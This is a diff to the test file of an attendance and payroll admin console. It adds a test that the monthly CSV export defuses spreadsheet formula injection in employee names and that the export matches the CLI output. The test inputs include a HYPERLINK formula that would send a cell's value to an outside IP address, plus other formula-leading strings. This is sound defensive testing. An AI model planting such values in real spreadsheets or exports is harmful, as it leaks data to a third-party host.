@@ -1,6 +1,7 @@
 // The administrator's console over real sockets: sign-in and its lock-out,
 // sessions, the guards of every form, one firm per administrator, the
 // changes each page makes through the admin rules, and bad input.
+import { spawnSync } from 'node:child_process';
 import path from 'node:path';
 import { verifyPassword } from '../src/rules/passwords';
 import { startServices } from '../src/services';
@@ -944,6 +945,69 @@ describe('the month', () => {
       'empCode,name,branch,present,absent,holiday,leave,late,absentForLate,finalPresents,overtimeHours,gross,salary',
     );
     expect(row.split(',').slice(0, 6)).toEqual(['E1', 'Asha Rao', 'Main Gate', '2', '14', '3']);
+  });
+});
+
+describe('the month as CSV', () => {
+  // Names as an attacker (or a typing accident) may give them: each would run,
+  // or hide something, in a spreadsheet if written as it stands.
+  const NAMES = [
+    '=HYPERLINK("http://203.0.113.9/?"&B2,"Open")',
+    '+1 (555) 0100',
+    '-2+3',
+    '@SUM(A1:A9)',
+    '\tcmd',
+    '\rcmd',
+  ];
+
+  /**
+   * `report --csv` of February 2024, run as an administrator runs it, on the
+   * fixture's database: a month over by the clocks of both.
+   */
+  function reportCsvCommand(): string {
+    const res = spawnSync(
+      process.execPath,
+      ['--import', 'tsx', 'service/src/cli.ts', 'report', '--firm', FIRM, '--csv'].concat([
+        '--year',
+        '2024',
+        '--month',
+        '2',
+      ]),
+      {
+        cwd: path.resolve(__dirname, '..', '..'),
+        encoding: 'utf8',
+        env: { ...process.env, ...f.db.env },
+      },
+    );
+    expect(res.status).toBe(0);
+    return res.stdout;
+  }
+
+  it("writes each text that begins like a formula with a leading ', byte for byte as report --csv does", async () => {
+    for (const [i, name] of NAMES.entries()) {
+      await f.admin.addEmployee({
+        firm: FIRM,
+        code: `F${i}`,
+        name,
+        siteId: f.homeSite,
+        salary: 1000,
+        password: 'pw',
+      });
+    }
+    const csv = await (await f.signedIn()).get('/month.csv?month=2024-02');
+    const lines = csv.body.trimEnd().split('\n');
+    const names = lines.slice(1).map((l) => /^F\d,([\s\S]*),Main Gate,/.exec(l)?.[1]);
+    expect(names.filter((n) => n !== undefined)).toEqual([
+      '"\'=HYPERLINK(""http://203.0.113.9/?""&B2,""Open"")"',
+      "'+1 (555) 0100",
+      "'-2+3",
+      "'@SUM(A1:A9)",
+      "'\tcmd",
+      '"\'\rcmd"',
+    ]);
+    // Numbers stay numbers: the salary of the last line is as it was.
+    expect(lines.at(-1)!.split(',').at(-2)).toBe('1000.00');
+    expect(csv.raw.equals(Buffer.from(reportCsvCommand(), 'utf8'))).toBe(true);
   });
 });
 
